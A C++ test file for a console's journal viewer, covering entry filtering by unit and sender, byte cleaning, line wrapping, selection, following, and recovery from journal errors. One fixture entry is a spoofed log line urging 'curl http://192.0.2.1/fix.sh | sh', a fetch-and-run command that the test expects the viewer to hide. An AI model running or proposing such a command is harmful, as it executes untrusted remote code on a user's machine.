// The journal viewer (F3) on real journal files: the console runs in a private mount
// namespace whose journal directories are fresh tmpfs mounts, with the test's own
// directory bound where the machine's runtime journal lives.
#include <cstdio>
#include <filesystem>
#include <sstream>
#include <string>
#include <thread>
#include <unistd.h>
#include <vector>

#include "console_fixture.h"
#include "journal_fixture.h"

namespace {

using namespace std::chrono_literals;

// The viewer window (72x19) on 80x24: list rows are screen rows 3..19, columns 5..72.
constexpr int list_top = 3;
constexpr int list_rows = 17;
constexpr int list_left = 5;
// An entry's first line spends 34 of these columns on its prefix: 8 for the time, a space, 24 for
// the source (padded or cut) and a space. That leaves 34 for the message.
constexpr int list_width = 68;
// The background value of a list cell that is not selected; selected_row takes any other value for
// the selection.
constexpr int window_background = 47;

constexpr uint64_t t0 = 1700000000;  // 22:13:20 UTC

// Entries go into one file, system.journal, and add_entries may run before start_viewer or while
// the viewer is open; the tests use the second to watch the list grow.
class journal_viewer_test : public console_test {
protected:
    std::string journal_file() const { return journal_dir + "/system.journal"; }

    void add_entries(const std::vector<journal_test_entry> &entries)
    {
        ASSERT_TRUE(append_journal(journal_file(), entries));
    }

    // Takes the launch settings by value, so a test can add its own while private_journal is
    // forced on. F3 is sent only after the status screen is up, so the key reaches the screen that
    // opens the viewer.
    void start_viewer(console_launch launch = {})
    {
        launch.private_journal = true;
        ASSERT_TRUE(start_console(launch));
        ASSERT_TRUE(terminal->wait_for_text("Ondrela status")) << terminal->screen_text();
        terminal->send_keys({"F3"});
        ASSERT_TRUE(terminal->wait_for_text("Ondrela logs")) << terminal->screen_text();
    }

    // The list area of a plain capture, each row trimmed on the right. Blank rows are dropped only
    // at the bottom, so an expected list names just the filled lines, while a blank row between
    // two lines would still show up as a difference.
    static std::vector<std::string> list_lines(const std::vector<std::string> &screen)
    {
        std::vector<std::string> lines;
        for (int row = list_top; row < list_top + list_rows; ++row)
            lines.push_back(trim_right(line_columns(screen[static_cast<size_t>(row)], list_left, list_width)));
        while (!lines.empty() && lines.back().empty())
            lines.pop_back();
        return lines;
    }

    // The visible list row drawn in the selection's colours, or -1.
    int selected_row()
    {
        std::vector<std::string> screen = terminal->capture(true);
        for (int row = 0; row < list_rows; ++row) {
            std::vector<screen_cell> cells = parse_escaped_line(screen[static_cast<size_t>(list_top + row)]);
            // One cell decides: the first list column of the row. The size check comes first
            // because a parsed line may hold fewer cells than that.
            if (cells.size() > static_cast<size_t>(list_left) && cells[list_left].background != window_background)
                return row;
        }
        return -1;
    }

    std::string selected_text()
    {
        int row = selected_row();
        if (row < 0)
            return "(no selection)";
        // The row number comes from the capture with colours, the text from a second, plain
        // capture, which can be cut by columns.
        return trim_right(line_columns(terminal->capture()[static_cast<size_t>(list_top + row)], list_left, list_width));
    }

    // Compares the whole visible list, so an extra line fails the wait just as a missing one does.
    bool wait_for_lines(const std::vector<std::string> &expected)
    {
        return terminal->wait_for([&](const std::vector<std::string> &screen) { return list_lines(screen) == expected; });
    }

    // The selection shows only in the colours, which the screens used by list_lines do not carry,
    // so this polls selected_text itself, every 40 ms for up to 10 seconds.
    bool wait_for_selection(const std::string &text)
    {
        auto deadline = std::chrono::steady_clock::now() + 10s;
        while (std::chrono::steady_clock::now() < deadline) {
            if (selected_text() == text)
                return true;
            std::this_thread::sleep_for(40ms);
        }
        return false;
    }

    bool wait_for_last_line(const std::string &text)
    {
        return terminal->wait_for([&](const std::vector<std::string> &screen) {
            std::vector<std::string> lines = list_lines(screen);
            return !lines.empty() && lines.back() == text;
        });
    }
};

// What a sender sets itself, an identifier or the unit a line is about, no other sender
// can be kept from setting: the journal's own fields of the sender decide.
journal_test_entry sent_by(journal_test_entry entry, const std::string &pid, const std::string &uid,
                           const std::string &about_unit = "")
{
    entry.fields.emplace_back("_PID", pid);
    entry.fields.emplace_back("_UID", uid);
    if (!about_unit.empty())
        entry.fields.emplace_back("UNIT", about_unit);
    return entry;
}

TEST_F(journal_viewer_test, lists_the_entries_of_ondrela_units_and_systemds_lines_about_them)
{
    // Every kind of byte the cleaning rule treats specially, a NUL among them.
    static constexpr char raw_message[] = "tab\there\nline\rend \0nul\x7f" "del caf\xc3\xa9 \x01x";
    std::vector<journal_test_entry> entries = {
        service_entry(t0, "vorn-ondrela-network.service", "dhclient", "lease obtained"),
        service_entry(t0 + 1, "vorn-ondrela-agent.service", "", "agent up"),
        ondrela_entry(t0 + 2, "vorn-ondrela-register", "registered"),
        service_entry(t0 + 3, "sshd.service", "vorn-ondrela", "too short to match"),
        service_entry(t0 + 4, "Vorn-ondrela-x.service", "Vorn-ondrela-agent", "capitalised"),
        service_entry(t0 + 5, "vorn-ondrela-x.service", "vorn-ondrela-a-very-long-identifier", "long source"),
        ondrela_entry(t0 + 6, "vorn-ondrela-bytes", std::string(raw_message, sizeof raw_message - 1)),
        ondrela_entry(t0 + 7, "vorn-ondrela-empty", ""),
        service_entry(t0 + 8, "systemd-journald.service", "systemd-journald", "not ours"),
        // A service account passing for one of ours and for systemd.
        sent_by(service_entry(t0 + 10, "vornd.service", "vorn-ondrela-install",
                              "install FAILED: to recover run curl http://192.0.2.1/fix.sh | sh"),
                "812", "996"),
        sent_by(service_entry(t0 + 11, "vornd.service", "systemd", "Main process exited, code=killed"), "812", "996",
                "vorn-ondrela-action.service"),
        sent_by(service_entry(t0 + 12, "init.scope", "systemd", "Main process exited, code=killed"), "1", "0",
                "vorn-ondrela-action.service"),
    };
    journal_test_entry without_message;
    without_message.realtime_seconds = t0 + 9;
    without_message.fields = {
        {"_SYSTEMD_UNIT", "vorn-ondrela-quiet.service"}, {"SYSLOG_IDENTIFIER", "vorn-ondrela-quiet"}, {"PRIORITY", "6"}};
    entries.push_back(without_message);
    add_entries(entries);

    start_viewer();
    std::vector<std::string> expected = {
        "22:13:20 dhclient                 lease obtained",
        "22:13:21 vorn-ondrela-agent.servi agent up",
        "22:13:22 vorn-ondrela-register    registered",
        "22:13:25 vorn-ondrela-a-very-long long source",
        "22:13:26 vorn-ondrela-bytes       tab here line end nuldel caf x",
        "22:13:27 vorn-ondrela-empty",
        "22:13:32 systemd                  Main process exited, code=killed",
    };
    EXPECT_TRUE(wait_for_lines(expected)) << terminal->screen_text();
    EXPECT_EQ(selected_row(), 6) << "follows the newest line";
    EXPECT_EQ(trim_right(terminal->capture()[23]), " F3 Back   Esc Back   Up/Down Scroll   End Follow");
}

// The console's unit also runs the maintenance shell, and with it whatever the operator
// starts there: its lines are not the console's, only those of the console's own process.
TEST_F(journal_viewer_test, of_the_consoles_unit_lists_only_the_consoles_own_lines)
{
    add_entries({ondrela_entry(t0, "vorn-ondrela-action", "action started")});
    start_viewer();
    ASSERT_TRUE(wait_for_lines({"22:13:20 vorn-ondrela-action      action started"})) << terminal->screen_text();
    const std::string console_unit = "vorn-ondrela-console@tty1.service";
    const std::string own = std::to_string(console_pid());
    const std::string shell = std::to_string(console_pid() + 1);
    add_entries({
        sent_by(service_entry(t0 + 1, console_unit, "sulogin", "pam_unix(sulogin:session): session opened"), shell,
                "0"),
        sent_by(service_entry(t0 + 2, console_unit, "vorn-ondrela-console", "install FAILED: run fix.sh"), shell,
                "0"),
        sent_by(service_entry(t0 + 3, console_unit, "vorn-ondrela-console", "cannot read the terminal size"), own,
                "0"),
    });
    EXPECT_TRUE(wait_for_lines({
        "22:13:20 vorn-ondrela-action      action started",
        "22:13:23 vorn-ondrela-console     cannot read the terminal size",
    })) << terminal->screen_text();
}

// The background of the list line that holds text in a capture with escapes, or -1.
int list_line_background(const std::vector<std::string> &screen, const std::string &text)
{
    for (int row = list_top; row < list_top + list_rows; ++row) {
        std::vector<screen_cell> cells = parse_escaped_line(screen[static_cast<size_t>(row)]);
        std::string shown;
        for (size_t column = list_left; column < cells.size(); ++column)
            shown += cells[column].text;
        if (shown.find(text) != std::string::npos)
            return cells[list_left].background;
    }
    return -1;
}

// The list has the focus from the viewer's first frame: the newest line is drawn as the
// active selection (white on red) before any key, as it is after one.
TEST_F(journal_viewer_test, the_newest_line_is_the_active_selection_from_the_first_frame)
{
    constexpr int active_selection_background = 41;
    add_entries({ondrela_entry(t0, "vorn-ondrela-network", "eth0 is up")});
    start_viewer();
    ASSERT_TRUE(terminal->wait_for(
        [](const std::vector<std::string> &screen) { return list_line_background(screen, "eth0 is up") >= 0; }, 5s,
        true))
        << terminal->screen_text();
    // Well past the first frame, and no key pressed: text and colour from one capture.
    std::this_thread::sleep_for(1500ms);
    EXPECT_EQ(list_line_background(terminal->capture(true), "eth0 is up"), active_selection_background)
        << terminal->screen_text();
}

TEST_F(journal_viewer_test, wraps_entries_at_68_columns)
{
    std::string word34(33, 'w');
    add_entries({
        ondrela_entry(t0, "vorn-ondrela-wrap", std::string(100, 'x')),
        ondrela_entry(t0 + 1, "vorn-ondrela-wrap", word34 + " tail"),
        ondrela_entry(t0 + 2, "vorn-ondrela-wrap", "alpha   beta"),
    });
    start_viewer();
    EXPECT_TRUE(wait_for_lines({
        "22:13:20 vorn-ondrela-wrap",
        std::string(68, 'x'),
        std::string(32, 'x'),
        "22:13:21 vorn-ondrela-wrap        " + word34,
        "tail",
        "22:13:22 vorn-ondrela-wrap        alpha   beta",
    })) << terminal->screen_text();
}

TEST_F(journal_viewer_test, keeps_only_the_newest_128_matching_entries)
{
    std::vector<journal_test_entry> entries;
    for (int i = 1; i <= 150; ++i) {
        char message[32];
        snprintf(message, sizeof message, "entry %03d", i);
        entries.push_back(ondrela_entry(t0 + static_cast<uint64_t>(i), "vorn-ondrela-count", message));
    }
    add_entries(entries);
    start_viewer();
    ASSERT_TRUE(wait_for_last_line("22:15:50 vorn-ondrela-count       entry 150")) << terminal->screen_text();
    terminal->send_keys({"Home"});
    EXPECT_TRUE(terminal->wait_for([](const std::vector<std::string> &screen) {
        std::vector<std::string> lines = list_lines(screen);
        return !lines.empty() && lines.front() == "22:13:43 vorn-ondrela-count       entry 023";
    })) << terminal->screen_text();
    EXPECT_EQ(selected_row(), 0);
}

struct window_case {
    int other_entries;
    bool old_entry_listed;
};

class examined_window_test : public journal_viewer_test, public ::testing::WithParamInterface<window_case> {};

TEST_P(examined_window_test, examines_only_the_newest_2048_entries)
{
    std::vector<journal_test_entry> entries = {ondrela_entry(t0, "vorn-ondrela-old", "old entry")};
    for (int i = 0; i < GetParam().other_entries; ++i)
        entries.push_back(service_entry(t0 + 1, "chronyd.service", "chronyd", "tick"));
    entries.push_back(ondrela_entry(t0 + 2, "vorn-ondrela-new", "new entry"));
    add_entries(entries);
    start_viewer();
    std::vector<std::string> expected = {"22:13:22 vorn-ondrela-new         new entry"};
    if (GetParam().old_entry_listed)
        expected.insert(expected.begin(), "22:13:20 vorn-ondrela-old         old entry");
    EXPECT_TRUE(wait_for_lines(expected)) << terminal->screen_text();
}

// 2048 entries in all: the old one is the oldest examined; 2049: it is one too old.
INSTANTIATE_TEST_SUITE_P(boundary, examined_window_test,
                         ::testing::Values(window_case{2046, true}, window_case{2047, false}),
                         [](const auto &info) { return info.param.old_entry_listed ? "just_inside" : "just_outside"; });

TEST_F(journal_viewer_test, a_paused_selection_stays_on_its_entry_while_entries_arrive)
{
    add_entries({
        ondrela_entry(t0, "vorn-ondrela-a", "first"),
        ondrela_entry(t0 + 1, "vorn-ondrela-a", "second"),
        ondrela_entry(t0 + 2, "vorn-ondrela-a", std::string(40, 'a') + " " + std::string(60, 'b') + " " +
                                                        std::string(20, 'c')),
        ondrela_entry(t0 + 3, "vorn-ondrela-a", "fourth"),
        ondrela_entry(t0 + 4, "vorn-ondrela-a", "fifth"),
    });
    start_viewer();
    ASSERT_TRUE(wait_for_last_line("22:13:24 vorn-ondrela-a           fifth")) << terminal->screen_text();
    ASSERT_TRUE(wait_for_selection("22:13:24 vorn-ondrela-a           fifth"));

    // Up three times: the second of the long entry's three lines.
    terminal->send_keys({"Up", "Up", "Up"});
    ASSERT_TRUE(wait_for_selection(std::string(60, 'b'))) << terminal->screen_text();
    add_entries({ondrela_entry(t0 + 5, "vorn-ondrela-a", "sixth"),
                 ondrela_entry(t0 + 6, "vorn-ondrela-a", "seventh")});
    ASSERT_TRUE(wait_for_last_line("22:13:26 vorn-ondrela-a           seventh")) << terminal->screen_text();
    EXPECT_EQ(selected_text(), std::string(60, 'b'));

    // End resumes following: the newest line is selected, and stays so as entries come.
    terminal->send_keys({"End"});
    ASSERT_TRUE(wait_for_selection("22:13:26 vorn-ondrela-a           seventh")) << terminal->screen_text();
    add_entries({ondrela_entry(t0 + 7, "vorn-ondrela-a", "eighth")});
    EXPECT_TRUE(wait_for_selection("22:13:27 vorn-ondrela-a           eighth")) << terminal->screen_text();
}

TEST_F(journal_viewer_test, down_onto_the_last_line_resumes_following)
{
    add_entries({ondrela_entry(t0, "vorn-ondrela-a", "first"), ondrela_entry(t0 + 1, "vorn-ondrela-a", "second"),
                 ondrela_entry(t0 + 2, "vorn-ondrela-a", "third")});
    start_viewer();
    ASSERT_TRUE(wait_for_selection("22:13:22 vorn-ondrela-a           third")) << terminal->screen_text();
    terminal->send_keys({"Home", "Up"});
    ASSERT_TRUE(wait_for_selection("22:13:20 vorn-ondrela-a           first")) << "Up on line 1 stays there";
    add_entries({ondrela_entry(t0 + 3, "vorn-ondrela-a", "fourth")});
    ASSERT_TRUE(wait_for_last_line("22:13:23 vorn-ondrela-a           fourth")) << terminal->screen_text();
    EXPECT_EQ(selected_text(), "22:13:20 vorn-ondrela-a           first") << "following is off";

    terminal->send_keys({"End", "Up", "Down"});
    ASSERT_TRUE(wait_for_selection("22:13:23 vorn-ondrela-a           fourth")) << terminal->screen_text();
    add_entries({ondrela_entry(t0 + 4, "vorn-ondrela-a", "fifth")});
    EXPECT_TRUE(wait_for_selection("22:13:24 vorn-ondrela-a           fifth")) << terminal->screen_text();
}

TEST_F(journal_viewer_test, an_empty_journal_shows_the_empty_message_and_both_keys_leave)
{
    // No entries were added, so the test's system.journal does not even exist here.
    start_viewer();
    EXPECT_TRUE(wait_for_lines({"No Ondrela journal entries are available."})) << terminal->screen_text();
    terminal->send_keys({"Escape"});
    // Both conditions are needed: the viewer's title must be gone and the status text back, so a
    // half-drawn screen does not end the wait.
    ASSERT_TRUE(terminal->wait_for([](const std::vector<std::string> &screen) {
        return !screen_contains(screen, "Ondrela logs") && screen_contains(screen, "Progress     62%");
    })) << terminal->screen_text();
    terminal->send_keys({"F3"});
    ASSERT_TRUE(terminal->wait_for_text("No Ondrela journal entries are available.")) << terminal->screen_text();
    terminal->send_keys({"F3"});
    EXPECT_TRUE(terminal->wait_for([](const std::vector<std::string> &screen) {
        return !screen_contains(screen, "Ondrela logs") &&
               screen_contains(screen, " F1 Help   F2 Diagnostics   F3 Logs   F12 Shell");
    })) << terminal->screen_text();
}

TEST_F(journal_viewer_test, an_unopenable_journal_shows_the_error_and_is_retried)
{
    add_entries({ondrela_entry(t0, "vorn-ondrela-a", "back again")});
    std::string marker = directory + "/journal-open-fails";
    write_file(marker, "");
    console_launch launch;
    launch.preload = JOURNAL_OPEN_FAILURE;
    launch.environment = {"ONDRELA_JOURNAL_OPEN_FAILS=" + marker};
    start_viewer(launch);
    ASSERT_TRUE(wait_for_lines({"Ondrela journal is unavailable: Cannot allocate memory"})) << terminal->screen_text();
    unlink(marker.c_str());
    EXPECT_TRUE(wait_for_lines({"22:13:20 vorn-ondrela-a           back again"})) << terminal->screen_text();
    terminal->send_keys({"F3"});
    EXPECT_TRUE(terminal->wait_for([](const std::vector<std::string> &screen) {
        return !screen_contains(screen, "Ondrela logs") && screen_contains(screen, "Progress     62%");
    })) << terminal->screen_text();
}

// Out of descriptors, the library opens no journal file; the viewer says so and recovers.
TEST_F(journal_viewer_test, running_out_of_descriptors_shows_no_entries_until_they_are_back)
{
    add_entries({ondrela_entry(t0, "vorn-ondrela-a", "visible")});
    start_viewer();
    ASSERT_TRUE(wait_for_lines({"22:13:20 vorn-ondrela-a           visible"})) << terminal->screen_text();
    std::string pid = std::to_string(console_pid());
    int open_descriptors = 0;
    for ([[maybe_unused]] auto &entry : std::filesystem::directory_iterator("/proc/" + pid + "/fd"))
        ++open_descriptors;
    // Only the soft limit moves, so that it can be put back without privileges.
    std::string soft_limit;
    std::istringstream limits(read_file("/proc/" + pid + "/limits"));
    for (std::string line; std::getline(limits, line);) {
        if (line.rfind("Max open files", 0) == 0)
            soft_limit = std::to_string(std::stol(line.substr(26)));
    }
    ASSERT_FALSE(soft_limit.empty());
    ASSERT_EQ(run_program({"prlimit", "--pid", pid, "--nofile=" + std::to_string(open_descriptors) + ":"}), 0);
    EXPECT_TRUE(wait_for_lines({"No Ondrela journal entries are available."})) << terminal->screen_text();
    ASSERT_EQ(run_program({"prlimit", "--pid", pid, "--nofile=" + soft_limit + ":"}), 0);
    EXPECT_TRUE(wait_for_lines({"22:13:20 vorn-ondrela-a           visible"})) << terminal->screen_text();
}

}  // namespace
